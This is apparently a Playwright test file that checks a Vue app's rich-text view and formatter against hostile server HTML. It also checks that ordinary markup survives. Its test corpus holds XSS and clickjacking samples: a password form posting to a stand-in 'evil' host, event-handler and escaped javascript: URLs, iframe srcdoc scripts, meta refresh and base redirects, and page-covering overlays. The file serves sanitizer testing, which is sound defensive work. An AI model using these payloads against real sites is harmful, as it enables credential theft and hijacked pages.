import { test, expect, type Page } from './fixtures'
import vue from '@vitejs/plugin-vue'
import { build, type Rolldown } from 'vite'
import { apiLogin, entered, openApp, topPage } from './support'

// Hostile server HTML through the app's own rich-text view and formatter in real Chromium:
// nothing may run, navigate, open a window, keep a form or lay a box over the app.

const LAB_PATH = '/__lab/richtext.html'
/**
 * Filled once by beforeAll and then only read, by the two asset routes in openLab.
 */
let labJs = ''
let labCss = ''

test.beforeAll(async () => {
  // The project's own Vite config is left out, so what the lab needs is given here. Nothing is
  // written to disk, and the single IIFE can be loaded by a plain script tag.
  const out = await build({
    configFile: false,
    root: process.cwd(),
    logLevel: 'silent',
    plugins: [vue()],
    define: { 'process.env.NODE_ENV': '"production"' },
    build: {
      write: false,
      minify: false,
      cssCodeSplit: false,
      lib: { entry: 'e2e/richtext-lab.ts', formats: ['iife'], name: 'richLabBundle', fileName: () => 'lab.js' },
    },
  })
  // The build may return one output or an array of them; both are flattened into one list of
  // files.
  const files = (Array.isArray(out) ? out : [out as Rolldown.RolldownOutput]).flatMap((o) => o.output)
  for (const f of files) {
    if (f.type === 'chunk') labJs += f.code
    else if (f.fileName.endsWith('.css')) labCss += String(f.source)
  }
  // Without the bridge object in the bundle, openLab would only time out waiting for it; this
  // fails earlier and says why.
  expect(labJs).toContain('richLab')
})

/**
 * The arrays are live: listeners append to them after openLab has returned, so read them only once
 * the actions are over.
 */
interface Watch {
  dialogs: string[]
  popups: Page[]
  /** Addresses the lab's own tab was sent to (answered with 204, so the tab stays). */
  left: string[]
}

/** Opens the lab page; everything off it gets a stand-in page, so no test reaches the network. */
async function openLab(page: Page, baseURL: string): Promise<Watch> {
  const watch: Watch = { dialogs: [], popups: [], left: [] }
  const origin = new URL(baseURL).origin
  let labOpen = false
  // Outside pages get a stand-in (not a 204: Chromium opens no window for an empty answer, which would hide one).
  await page.context().route(
    (url) => !url.href.startsWith(origin + '/__lab/'),
    (route) => route.fulfill({ status: 200, contentType: 'text/html; charset=utf-8', body: '站外' }),
  )
  // Once the lab is open, its own tab is answered 204 wherever it is sent, so it stays where it is.
  await page.route('**/*', (route) => {
    const req = route.request()
    if (!labOpen || !req.isNavigationRequest()) return route.fallback()
    watch.left.push(req.url())
    return route.fulfill({ status: 204, body: '' })
  })
  await page.route(`**${LAB_PATH}`, (route) =>
    labOpen
      ? route.fallback()
      : route.fulfill({
          contentType: 'text/html; charset=utf-8',
          body: '<!doctype html><html lang="zh-CN"><head><meta charset="utf-8"><link rel="stylesheet" href="lab.css"></head><body><main id="top"><div id="view"></div><div id="raw"></div></main><script src="lab.js"></script></body></html>',
        }),
  )
  await page.route('**/__lab/lab.js', (route) => route.fulfill({ contentType: 'text/javascript', body: labJs }))
  await page.route('**/__lab/lab.css', (route) => route.fulfill({ contentType: 'text/css', body: labCss }))
  page.on('dialog', (d) => {
    watch.dialogs.push(d.message())
    void d.dismiss()
  })
  page.on('popup', (p) => watch.popups.push(p))
  await page.addInitScript(() => {
    const w = window as unknown as { __ran: number[]; __navigations: string[] }
    w.__ran = []
    w.__navigations = []
    // Every attempt to leave or change the page is noted and held back, so the next payload still runs here.
    const nav = (window as unknown as { navigation: EventTarget }).navigation
    nav.addEventListener('navigate', (e) => {
      const ev = e as Event & { destination: { url: string }; cancelable: boolean }
      w.__navigations.push(ev.destination.url)
      if (ev.cancelable) ev.preventDefault()
    })
  })
  await page.goto(LAB_PATH)
  await page.waitForFunction(() => 'richLab' in window)
  labOpen = true
  return watch
}

/** Waits until every window opened so far has been announced: a window opened last comes last. */
async function windowsSettled(page: Page, watch: Watch): Promise<string[]> {
  // The wait is registered before the window is opened, so the event can't slip past.
  const barrier = page.waitForEvent('popup', (p) => p.url().endsWith('#window-barrier'))
  await page.evaluate(() => window.open('about:blank#window-barrier'))
  await barrier
  // The marker window is recorded by the popup listener too and has to be taken out again.
  const opened = watch.popups.filter((p) => !p.url().endsWith('#window-barrier'))
  return Promise.all(
    opened.map(async (p) => {
      // A new window may still show its initial address, so its document is awaited first. A
      // failed wait is ignored, because the window counts either way.
      await p.waitForLoadState('domcontentloaded').catch(() => {})
      return p.url()
    }),
  )
}

const CORPUS: [string, string][] = [
  ['a password form posting away', '<form action="https://evil.example.com/steal" method="post"><input type="password" name="pw" value="s3cret"><button type="submit">登录</button></form>'],
  ['an image button with a form address', '<input type="image" src="https://img.example.com/go.png" formaction="https://evil.example.com/">'],
  ['a list box and a text box', '<select name="p"><option>北京</option></select><textarea name="t">说明</textarea>'],
  ['an open dialog', '<dialog open>系统公告</dialog>'],
  ['a popover with its button', '<div popover id="pop">浮层</div><button popovertarget="pop">打开</button>'],
  ['a popover that is open by a trigger on text', '<div popover="manual" id="pop2">浮层</div><span popovertarget="pop2" popovertargetaction="show">打开</span>'],
  ['a command button for a modal dialog', '<button command="show-modal" commandfor="dlg">打开</button><dialog id="dlg">对话</dialog>'],
  ['an in-text jump', '<a href="#top">回到顶部</a>'],
  ['an in-text jump that names a page of the app', '<a href="#/pages/my/my">个人中心</a>'],
  ['image-map areas', '<img src="https://img.example.com/map.png" usemap="#m" width="40" height="40"><map name="m"><area shape="rect" coords="0,0,20,20" href="#/pages/login/login"><area shape="rect" coords="20,0,40,20" href="#top"></map>'],
  ['an ftp link', '<a href="ftp://files.example.com/a.pdf">下载</a>'],
  ['a full-page box', '<div style="position:absolute; top:0; left:0; width:100vw; height:100vh; z-index:2147483647"></div>'],
  ['a relative box stacked on top', '<div style="position: relative; top: -40px; z-index: 5;">浮层</div>'],
  ['a fixed overlay', '<div style="position: fixed; inset: 0; z-index: 99999; background: rgb(0, 0, 0);">遮罩</div>'],
  ['an escaped fixed overlay', '<div style="posit\\69on: fixed; inset: 0; z-index: 99999;">遮罩</div>'],
  ['a sticky overlay', '<div style="position: sticky; top: 0; height: 100vh; z-index: 99999;">遮罩</div>'],
  ['a fixed overlay through a variable', '<div style="--p: fixed; position: var(--p); inset: 0;">遮罩</div>'],
  ['the kit\'s own overlay class', '<div class="van-overlay">遮罩</div>'],
  ['a style element', '<style>main { position: fixed; inset: 0; }</style>'],
  ['a hex-escaped script address', '<p style="background: url(&quot;\\6a avascript:alert(1)&quot;)">x</p>'],
  ['a line continuation in a script address', '<p style="background: url(&quot;java\\\nscript:alert(1)&quot;)">x</p>'],
  ['a plain web address in a style', '<p style="background-image: url(http://track.example.com/p.png)">x</p>'],
  ['a comment opener hidden in a string', '<p style="content: &quot;/*&quot;; background-image: url(/uploads/p.png); content: &quot;*/&quot;">x</p>'],
  ['a picture with an escaped address in its style', '<img src="https://img.example.com/a.png" style="background-image: url(&quot;\\68ttp://track.example.com/p.png&quot;)">'],
  ['a fixed picture', '<img src="https://img.example.com/a.png" style="position: fixed; inset: 0; width: 100vw;">'],
  ['handlers and script addresses', '<img src="x" onerror="__ran.push(1)"><details open ontoggle="__ran.push(2)"><summary>展开</summary></details><a href="javascript:__ran.push(3)">点我</a>'],
  ['frames, refresh and base', '<iframe srcdoc="<script>parent.__ran.push(4)</script>"></iframe><meta http-equiv="refresh" content="0;url=https://evil.example.com/"><base href="https://evil.example.com/">'],
  ['a script element', '<script>__ran.push(5);alert(5)</script>'],
]

/** What the shown markup still holds that it must not, and what acting on it did. */
async function inspect(page: Page, act: boolean): Promise<string[]> {
  return page.evaluate(async (act) => {
    const w = window as unknown as { __ran: number[]; __navigations: string[] }
    const root = document.querySelector('main')!
    const found: string[] = []
    const bad = 'form, input, button, select, textarea, dialog, [popover], [popovertarget], [command], [commandfor], script, style, iframe, meta, base, link'
    for (const el of root.querySelectorAll(bad)) found.push(`<${el.tagName.toLowerCase()}>`)
    for (const el of root.querySelectorAll<HTMLElement>('*')) {
      // Nothing in the lab is placed or stacked on its own, so whatever is came from the server text.
      const { position, zIndex } = getComputedStyle(el)
      if (position !== 'static') found.push(`${el.tagName.toLowerCase()} is ${position}`)
      if (zIndex !== 'auto') found.push(`${el.tagName.toLowerCase()} has z-index ${zIndex}`)
      // The declarations as Chromium's own CSS parser read them.
      for (let i = 0; i < el.style.length; i++) {
        const prop = el.style.item(i)
        const value = el.style.getPropertyValue(prop)
        for (const m of value.matchAll(/url\(\s*(?:"([^"]*)"|'([^']*)'|([^)]*))/g)) {
          const address = m[1] ?? m[2] ?? m[3] ?? ''
          if (!/^https:\/\//.test(address.trim())) found.push(`${prop}: url(${address})`)
        }
      }
    }
    if (act) {
      // Links and text are tapped; a form or control found above already fails, and submitting it would take the tab.
      for (const el of root.querySelectorAll<HTMLElement>('a, area, summary, label, span, div')) el.click()
      await new Promise((r) => requestAnimationFrame(() => setTimeout(r)))
    }
    if (document.querySelector(':popover-open, dialog[open], :modal')) found.push('something in the top layer')
    if (w.__ran.length) found.push(`ran ${w.__ran.join(',')}`)
    for (const url of w.__navigations) found.push(`navigated to ${url}`)
    w.__ran.length = 0
    w.__navigations.length = 0
    return found
  }, act)
}

test.describe('hostile server HTML in Chromium', () => {
  test('through the rich-text view: nothing runs, navigates, opens a window, keeps a form or covers the app', async ({ page, baseURL }) => {
    const watch = await openLab(page, baseURL!)
    const labUrl = page.url()
    const report: Record<string, string[]> = {}
    for (const [name, payload] of CORPUS) {
      await page.evaluate((html) => (window as unknown as { richLab: { show(h: string): Promise<void> } }).richLab.show(html), `<p>正文</p>${payload}`)
      await expect(page.locator('#view')).toContainText('正文')
      report[name] = await inspect(page, true)
    }
    expect(report).toEqual(Object.fromEntries(CORPUS.map(([name]) => [name, []])))
    expect(await windowsSettled(page, watch)).toEqual([])
    expect(watch.left).toEqual([])
    expect(watch.dialogs).toEqual([])
    expect(page.url()).toBe(labUrl)
  })

  test('through the formatter: its output, pictures fitted, holds nothing unsafe either', async ({ page, baseURL }) => {
    const watch = await openLab(page, baseURL!)
    const report: Record<string, string[]> = {}
    for (const [name, payload] of CORPUS) {
      await page.evaluate((html) => (window as unknown as { richLab: { showFormatted(h: string): void } }).richLab.showFormatted(html), `<p>正文</p>${payload}`)
      await expect(page.locator('#raw')).toContainText('正文')
      report[name] = await inspect(page, false)
    }
    expect(report).toEqual(Object.fromEntries(CORPUS.map(([name]) => [name, []])))
    expect(watch.left).toEqual([])
    expect(watch.dialogs).toEqual([])
    const fitted = page.locator('#raw img')
    await page.evaluate(() =>
      (window as unknown as { richLab: { showFormatted(h: string): void } }).richLab.showFormatted(
        '<p>正文</p><img src="https://img.example.com/a.png" width="900" style="border: 2px solid; background-image: url(&quot;\\6a avascript:alert(1)&quot;)">',
      ),
    )
    await expect(fitted).toHaveCSS('max-width', '100%')
    await expect(fitted).toHaveCSS('background-image', 'none')
  })

  test('ordinary brochure HTML keeps its text, table, pictures, styles and web links; a jump scrolls within the text', async ({ page, baseURL }) => {
    const watch = await openLab(page, baseURL!)
    const labUrl = page.url()
    const filler = Array.from({ length: 80 }, (_, i) => `<p>第${i + 1}条 内容</p>`).join('')
    await page.evaluate(
      (html) => (window as unknown as { richLab: { show(h: string): Promise<void> } }).richLab.show(html),
      '<p style="text-align: center; color: rgb(200, 0, 0);">招生章程</p>' +
        '<p><a href="#s2">见第二节</a> <a href="https://www.example.edu.cn/zs">招生网</a></p>' +
        '<p style="color: rgb(0, 120, 0); position: fixed; top: 0px; font-size: 18px;">报名须知</p>' +
        '<table><tbody><tr><td style="width: 120px;">计算机</td><td>60</td></tr></tbody></table>' +
        '<img src="https://img.example.com/map.png" usemap="#m" width="60" height="60" alt="校园图"><map name="m"><area shape="rect" coords="0,0,60,60" href="https://map.example.edu.cn/" alt="地图"></map>' +
        filler +
        '<h3 id="s2">第二节 录取规则</h3>' +
        filler,
    )
    const view = page.locator('#view')
    await expect(view.locator('p').first()).toHaveCSS('text-align', 'center')
    await expect(view.locator('p').first()).toHaveCSS('color', 'rgb(200, 0, 0)')
    await expect(view.getByRole('cell', { name: '计算机' })).toHaveCSS('width', '120px')
    // The placement goes, the rest of the style stays.
    const notice = view.getByText('报名须知')
    await expect(notice).toHaveCSS('position', 'static')
    await expect(notice).toHaveCSS('color', 'rgb(0, 120, 0)')
    await expect(notice).toHaveCSS('font-size', '18px')
    await expect(view.getByRole('img', { name: '校园图' })).toHaveAttribute('src', 'https://img.example.com/map.png')

    const heading = view.getByRole('heading', { name: '第二节 录取规则' })
    await expect(heading).not.toBeInViewport()
    await view.getByRole('link', { name: '见第二节' }).click()
    await expect(heading).toBeInViewport()
    expect(page.url()).toBe(labUrl)

    const popup = page.waitForEvent('popup')
    await view.getByRole('link', { name: '招生网' }).click()
    await (await popup).waitForURL('https://www.example.edu.cn/zs')

    const mapPopup = page.waitForEvent('popup')
    await view.locator('area').evaluate((a: HTMLElement) => a.click())
    await (await mapPopup).waitForURL('https://map.example.edu.cn/')
    expect(page.url()).toBe(labUrl)
    expect(watch.left).toEqual([])
  })
})

// The exam-policy text as the service once sent it: lists, a box named like the app's splash, a picture
// from this site, a wide table and an empty outside link styled to lie over the whole page.
const POLICY_TEXT =
  '<p>考试科目<img src="/exam-time/821.svg" alt="考试时间表" width="30" height="20"></p>' +
  '<ol><li>语文、数学、外语</li><li>首选科目</li></ol>' +
  '<ul><li>物理或历史</li><li>再选两门</li></ul>' +
  '<div id="splash">招生办公告</div>' +
  '<table style="width: 900px;"><tbody><tr><td>科目</td><td style="text-align: right;">分值</td></tr></tbody></table>' +
  '<a href="https://ad.example.com/win" style="position:absolute; top:0; left:0; width:100vw; height:100vh; z-index:2147483647"></a>'

test.describe('server text on the exam-policy page', () => {
  test.beforeEach(async ({ page, request, baseURL }) => {
    const user = await apiLogin(request)
    // Outside pages get a stand-in, so a tap that opened one would show here without the network.
    const origin = new URL(baseURL!).origin
    await page.context().route(
      (url) => !url.href.startsWith(origin),
      (route) => route.fulfill({ status: 200, contentType: 'text/html; charset=utf-8', body: '站外' }),
    )
    await page.route('**/api/front/ExaminationPolicy/GetExaminationPolicyDetail**', async (route) => {
      const res = await route.fetch()
      const body = (await res.json()) as { response: Record<string, unknown> }
      body.response = { ...body.response, Content: POLICY_TEXT }
      await route.fulfill({ response: res, json: body })
    })
    await openApp(page, { user, path: '/pages/index/gk-Time/gk-timeDetail' })
    await expect(topPage(page).getByText('招生办公告')).toBeVisible()
    // A page still sliding in takes no taps and is left out of what a reader hears.
    await entered(page)
  })

  test('a tap below the text lands on the page, not on a link laid over it', async ({ page }) => {
    const popups: string[] = []
    page.on('popup', (p) => popups.push(p.url()))
    const before = page.url()
    const text = (await topPage(page).getByRole('table').boundingBox())!
    const y = text.y + text.height + 500
    expect(y).toBeLessThan(page.viewportSize()!.height)
    await page.touchscreen.tap(40, y)
    await page.mouse.click(40, y)
    // Every window opened so far is announced before this one.
    const barrier = page.waitForEvent('popup', (p) => p.url().endsWith('#window-barrier'))
    await page.evaluate(() => window.open('about:blank#window-barrier'))
    await barrier
    expect(popups.filter((u) => !u.endsWith('#window-barrier'))).toEqual([])
    expect(page.url()).toBe(before)
    const hit = await page.evaluate(([x, y]) => {
      const el = document.elementFromPoint(x!, y!)
      return { link: !!el?.closest('a'), inPage: !!el?.closest('section.page-host') }
    }, [40, y])
    expect(hit).toEqual({ link: false, inPage: true })
  })

  test("a box with the app's own splash id stays in the text; the title above it can be tapped", async ({ page }) => {
    const notice = topPage(page).getByText('招生办公告')
    await expect(notice).toHaveCSS('position', 'static')
    await expect(notice).toHaveCSS('z-index', 'auto')
    const heading = topPage(page).getByRole('heading', { name: '2021年江苏省普通高考政策' })
    const h = (await heading.boundingBox())!
    const onTop = await page.evaluate(([x, y]) => document.elementFromPoint(x!, y!)?.textContent ?? '', [h.x + h.width / 2, h.y + h.height / 2])
    expect(onTop).toBe('2021年江苏省普通高考政策')
  })

  test('a wide table scrolls sideways within the text', async ({ page }) => {
    const view = topPage(page).locator('.rich-text')
    const wide = await view.evaluate((el) => {
      el.scrollLeft = 300
      return { overflows: el.scrollWidth > el.clientWidth, scrolled: el.scrollLeft }
    })
    expect(wide).toEqual({ overflows: true, scrolled: 300 })
    await expect(topPage(page).getByRole('cell', { name: '分值' })).toBeInViewport()
  })

  test('lists show their numbers and bullets', async ({ page }) => {
    const cdp = await page.context().newCDPSession(page)
    const { nodes } = (await cdp.send('Accessibility.getFullAXTree')) as { nodes: { role?: { value: string }; name?: { value: string } }[] }
    const markers = nodes.filter((n) => n.role?.value === 'ListMarker').map((n) => (n.name?.value ?? '').trim())
    expect(markers).toEqual(['1.', '2.', '•', '•'])

    // Each item's text starts past a strip in which its marker is drawn: the strip is not blank.
    const view = topPage(page).locator('.rich-text')
    const box = (await view.boundingBox())!
    const items = await topPage(page).getByRole('listitem').all()
    expect(items).toHaveLength(4)
    const table = (await topPage(page).getByRole('table').boundingBox())!
    const strip = (y: number, height: number) => page.screenshot({ clip: { x: box.x, y, width: 20, height } })
    for (const item of items) {
      const b = (await item.boundingBox())!
      expect(b.x - box.x).toBeGreaterThanOrEqual(20)
      // Below the text the page is plain.
      const blank = await strip(table.y + table.height + 100, b.height)
      expect((await strip(b.y, b.height)).equals(blank)).toBe(false)
    }
  })

  test("a picture from the site's own address shows", async ({ page }) => {
    const picture = topPage(page).getByRole('img', { name: '考试时间表' })
    await expect(picture).toHaveAttribute('src', '/exam-time/821.svg')
    await expect.poll(() => picture.evaluate((img) => (img as HTMLImageElement).naturalWidth)).toBeGreaterThan(0)
  })
})
